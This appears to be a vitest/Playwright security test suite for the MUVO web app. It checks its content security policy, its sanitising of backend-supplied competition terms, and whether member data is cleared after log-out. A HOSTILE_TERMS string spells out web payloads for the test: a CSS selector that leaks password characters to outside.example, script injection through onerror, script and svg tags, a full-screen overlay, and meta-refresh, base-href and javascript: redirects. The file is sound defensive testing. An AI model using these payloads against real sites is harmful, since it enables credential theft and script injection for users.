import { describe, expect, test } from 'vitest';
import { DEMO_MEMBER, logInFromFirstRun, setUpApp, shown } from './harness';

const app = setUpApp();

// Competition terms as an attacker who controls the backend's content would write them: read
// the password through attribute selectors, cover the header, run script, leave the page.
const HOSTILE_TERMS =
  '<p>Hostile terms apply.</p>' +
  '<style>input[type=password][value*="m"]{background-image:url(https://outside.example/m)}' +
  '@import "https://outside.example/sheet.css";</style>' +
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">cover</div>' +
  '<img src="x" onerror="window.hacked=1"><script>window.hacked=1</script>' +
  '<svg><script>window.hacked=1</script></svg>' +
  '<meta http-equiv="refresh" content="0;url=https://outside.example/">' +
  '<base href="https://outside.example/"><link rel="stylesheet" href="https://outside.example/l.css">' +
  '<a href="javascript:window.hacked=1">javascript link</a>';

/**
 * Every text the page can reach in its stores: IndexedDB records, local and session storage
 * (where the preferences live), the caches, and whatever the keys left in IndexedDB open of
 * anything that looks sealed. Runs in the page.
 */
async function readableTexts(): Promise<string[]> {
  const texts: string[] = [];
  const keys: CryptoKey[] = [];
  const blobs: Uint8Array<ArrayBuffer>[] = [];
  const request = <T>(call: IDBRequest<T>) =>
    new Promise<T>((resolve, reject) => {
      call.onsuccess = () => resolve(call.result);
      call.onerror = () => reject(call.error ?? new Error('IndexedDB failed'));
    });
  const collect = (value: unknown, depth = 0): void => {
    if (depth > 20 || value === null || value === undefined) return;
    if (value instanceof CryptoKey) keys.push(value);
    else if (typeof value === 'string') {
      texts.push(value);
      if (/^[A-Za-z0-9+/]{24,}={0,2}$/.test(value)) {
        blobs.push(Uint8Array.from(atob(value), (char) => char.charCodeAt(0)));
      }
    } else if (value instanceof ArrayBuffer) blobs.push(new Uint8Array(value));
    else if (ArrayBuffer.isView(value)) {
      blobs.push(new Uint8Array(value.buffer as ArrayBuffer, value.byteOffset, value.byteLength));
    } else if (typeof value === 'object') {
      for (const [key, member] of Object.entries(value)) {
        texts.push(key);
        collect(member, depth + 1);
      }
    } else texts.push(String(value));
  };
  for (const { name } of await indexedDB.databases()) {
    if (name === undefined) continue;
    const db = await request(indexedDB.open(name));
    for (const store of db.objectStoreNames) {
      const objects = db.transaction(store).objectStore(store);
      collect(await request(objects.getAllKeys()));
      collect(await request(objects.getAll()));
    }
    db.close();
  }
  for (const storage of [localStorage, sessionStorage]) {
    for (let index = 0; index < storage.length; index += 1) {
      const key = storage.key(index) ?? '';
      texts.push(key);
      collect(storage.getItem(key));
    }
  }
  for (const name of await caches.keys()) {
    const cache = await caches.open(name);
    for (const cached of await cache.keys()) {
      texts.push(cached.url, (await cache.match(cached))?.headers.get('content-type') ?? '');
      collect(await (await cache.match(cached))?.text());
    }
  }
  // AES-GCM as the app seals: a 12-byte IV, then the ciphertext.
  for (const key of keys) {
    for (const blob of blobs.filter((bytes) => bytes.length > 28)) {
      try {
        const iv = blob.subarray(0, 12);
        const plain = await crypto.subtle.decrypt({ name: 'AES-GCM', iv }, key, blob.subarray(12));
        texts.push(new TextDecoder().decode(plain));
      } catch {
        // Not sealed with this key.
      }
    }
  }
  return texts;
}

/** The app's content security policy as its built page declares it. */
async function declaredPolicy(): Promise<string> {
  const policy = await app.page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  if (policy === null) throw new Error('The page declares no content security policy');
  return policy;
}

describe('security', () => {
  test('the built page carries its policy ahead of its scripts', async () => {
    const html = await (await fetch(`${app.backend.url}/`)).text();
    expect(html.indexOf('http-equiv="Content-Security-Policy"')).toBeGreaterThan(-1);
    expect(html.indexOf('http-equiv="Content-Security-Policy"')).toBeLessThan(
      html.indexOf('<script'),
    );

    await app.openHome();
    const policy = await declaredPolicy();
    for (const directive of [
      "script-src 'self'",
      "style-src 'self'",
      "object-src 'none'",
      "base-uri 'none'",
      "form-action 'none'",
      "img-src 'self' data: https://cdn.muvo.example https://logos.muvo.example https://tile.openstreetmap.org",
    ]) {
      expect(policy).toContain(directive);
    }
    expect(policy).not.toMatch(/unsafe-(eval|inline)/);
  });

  test('an injected inline script or style sheet is refused', async () => {
    await app.openHome();
    await app.page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.hacked = 1';
      const style = document.createElement('style');
      style.textContent = 'body { background: url(https://outside.example/s.png) }';
      document.body.append(script, style);
    });
    // Each poll takes what has been reported so far: the two reports may come apart.
    const refused: string[] = [];
    await expect
      .poll(() => {
        refused.push(
          ...app.takePolicyViolations().map((violation) => violation.split(' ')[0] ?? ''),
        );
        return refused;
      })
      .toEqual(expect.arrayContaining(['script-src-elem', 'style-src-elem']));
    expect(await app.page.evaluate(() => 'hacked' in window)).toBe(false);
    expect(app.outsideRequests).toEqual([]);
  });

  test('hostile competition terms neither run, cover the app nor read the password', async () => {
    for (const competition of app.backend.data.competitions) competition['terms'] = HOSTILE_TERMS;
    await app.openHome();
    await (await shown(app.page, 'Competitions')).click();
    await shown(app.page, 'Hostile terms apply.');
    await app.screenshot('competitions-hostile-terms');

    // The header's profile button is what a tap there reaches.
    const profile = app.page.getByRole('button', { name: 'Profile' }).filter({ visible: true });
    const box = await profile.boundingBox();
    if (box === null) throw new Error('The profile button is not laid out');
    const reached = await app.page.evaluate(
      ([x, y]) => document.elementFromPoint(x ?? 0, y ?? 0)?.closest('button')?.ariaLabel,
      [box.x + box.width / 2, box.y + box.height / 2],
    );
    expect(reached).toBe('Profile');

    // The login page opens over the competitions, which stay in the document beneath it.
    await profile.click();
    await app.page.getByLabel(/^Password/).pressSequentially(DEMO_MEMBER.password);
    // Typing leaves no trace in the markup for a selector to match.
    expect(await app.page.locator('input[type=password]').getAttribute('value')).toBeNull();
    await app.page.waitForTimeout(500);

    expect(app.outsideRequests).toEqual([]);
    expect(await app.page.evaluate(() => 'hacked' in window)).toBe(false);
    expect(new URL(app.page.url()).origin).toBe(new URL(app.backend.url).origin);
    // The sanitiser reads the hostile markup in an inert document, which the page's policy
    // covers too: what it refuses there is reported, and nothing of it was fetched or run.
    app.takePolicyViolations();
  });

  test('after log-out no store the page can reach holds member data the remaining keys open', async () => {
    await app.context.grantPermissions(['notifications']);
    await logInFromFirstRun(app);
    const member = app.backend.data.members.find(
      (entry) => entry.username === DEMO_MEMBER.username,
    );
    if (member === undefined) throw new Error('The demo member is missing');
    const secrets = ['card_number', 'member-id', 'mail', 'access-token'].map((key) =>
      String(member.user[key]),
    );
    const memberData = (texts: string[]) =>
      secrets.filter((secret) => texts.some((text) => text.includes(secret)));
    const reminders = async () =>
      (await app.page.evaluate(() => localStorage.getItem('muvo.notifications') ?? '')) +
      (await app.page.evaluate(
        () => localStorage.getItem('CapacitorStorage.PREF_MEMBER_REMINDER') ?? '',
      ));

    // While logged in, the probe opens the sealed session and finds the member in it.
    await expect
      .poll(async () => memberData(await app.page.evaluate(readableTexts)))
      .toEqual(secrets);
    expect(await reminders()).toContain('MUVO Membership');

    await app.page.getByRole('button', { name: 'Profile' }).filter({ visible: true }).click();
    await app.page.getByRole('button', { name: 'Log out' }).click();
    await app.page.getByRole('button', { name: 'Ok' }).click();
    await shown(app.page, 'You logged out');

    expect(memberData(await app.page.evaluate(readableTexts))).toEqual([]);
    expect(await reminders()).not.toContain('MUVO Membership');
    expect(await reminders()).not.toMatch(/\d{9,}/);
    // Nor after a reload, when the app reads its stores again.
    await app.page.reload();
    await shown(app.page, 'Welcome to MUVO!');
    expect(memberData(await app.page.evaluate(readableTexts))).toEqual([]);
  });
});
